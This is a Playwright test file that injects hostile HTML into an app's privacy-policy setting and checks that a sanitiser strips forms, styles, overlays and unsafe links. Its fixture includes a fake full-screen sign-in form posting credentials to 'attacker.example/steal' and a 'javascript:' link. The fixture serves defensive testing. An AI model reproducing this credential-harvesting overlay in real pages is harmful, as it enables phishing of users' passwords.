/*
 * Checks that legal text coming from the server is cut down to harmless content before the app
 * shows it. The test swaps a hostile page into the settings reply, opens it from the login screen,
 * then looks at the result three ways: what markup is left, what a tap near the top would hit, and
 * what became of each link. The route is registered before the first navigation, so no settings
 * request of the page can slip past it.
 */
import { expect, test } from '@playwright/test';
import { prepareDevice } from './support/session';
import { snap } from './support/shots';

// Legal HTML as a hostile server could send it: a fixed, full-screen layer with a sign-in form that
// posts off-site, a style sheet, and links of every kind.
const FAKE_SIGN_IN = `
<h2>Our policy</h2>
<p>We keep <strong>little</strong>, see <a href="https://example.com/more" target="_self">the details</a>
or <a href="mailto:help@example.com">write to us</a>.</p>
<style>body { visibility: hidden }</style>
<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="screen" id="root">
  <form action="https://attacker.example/steal" method="post">
    <label>Session expired: sign in again</label>
    <input name="email" placeholder="Email"><input type="password" name="password" placeholder="Password">
    <button type="submit">Sign in</button>
  </form>
</div>
<p>Questions? <a href="javascript:alert(1)">Ask</a>, <a href="/settings">settings</a>.</p>
<table><tr><th scope="col">Data</th><td colspan="2" style="color:red">Kept for 30 days</td></tr></table>`;

test('a legal page keeps its text and links but no form, style or layer over the app', async ({ page }) => {
  // The real reply is fetched and only this one field replaced, so the rest of the settings reach
  // the app unchanged.
  await page.route('**/api/fetchSettings', async (route) => {
    const response = await route.fetch();
    const json = await response.json();
    json.data.privacy_policy = FAKE_SIGN_IN;
    await route.fulfill({ response, json });
  });
  await prepareDevice(page);
  await page.goto('/');
  await page.getByTestId('login-screen').getByRole('button', { name: 'Privacy Policy' }).click();
  const content = page.getByTestId('html-content');
  await expect(content.getByRole('heading', { name: 'Our policy' })).toBeVisible();

  // The heading was awaited first, so a count of zero cannot just mean that nothing has rendered
  // yet. The attribute selectors match mere presence: even an emptied style or class would count.
  await expect(content.locator('form, input, button, label, style, [style], [class], [id]')).toHaveCount(0);
  await expect(content.getByText('Session expired')).toHaveCount(0);
  await expect(content.getByRole('cell', { name: 'Kept for 30 days' })).toBeVisible();
  // The top bar's back button is still what a tap at the top reaches: nothing covers the app.
  const back = page.getByTestId('html-content-screen').getByRole('button', { name: 'Back' });
  await expect(back).toBeVisible();
  const box = (await back.boundingBox())!;
  // The hit test may return an icon inside the button, hence the climb to the nearest button. A
  // layer on top would give another label or null.
  const topmost = await page.evaluate(
    ([x, y]) => document.elementFromPoint(x, y)?.closest('button')?.getAttribute('aria-label') ?? null,
    [box.x + box.width / 2, box.y + box.height / 2],
  );
  expect(topmost).toBe('Back');

  const links = await content.locator('a').evaluateAll((anchors) =>
    anchors.map((a) => ({
      text: a.textContent,
      href: a.getAttribute('href'),
      target: a.getAttribute('target'),
      rel: a.getAttribute('rel'),
    })),
  );
  // Refused addresses leave a link's words in place but without href, target or rel; the accepted
  // ones lose their own target, as "_self" becoming "_blank" shows.
  expect(links).toEqual([
    { text: 'the details', href: 'https://example.com/more', target: '_blank', rel: 'noopener noreferrer' },
    { text: 'write to us', href: 'mailto:help@example.com', target: '_blank', rel: 'noopener noreferrer' },
    { text: 'Ask', href: null, target: null, rel: null },
    { text: 'settings', href: null, target: null, rel: null },
  ]);
  await snap(page, 'legal-html-cleaned');
});
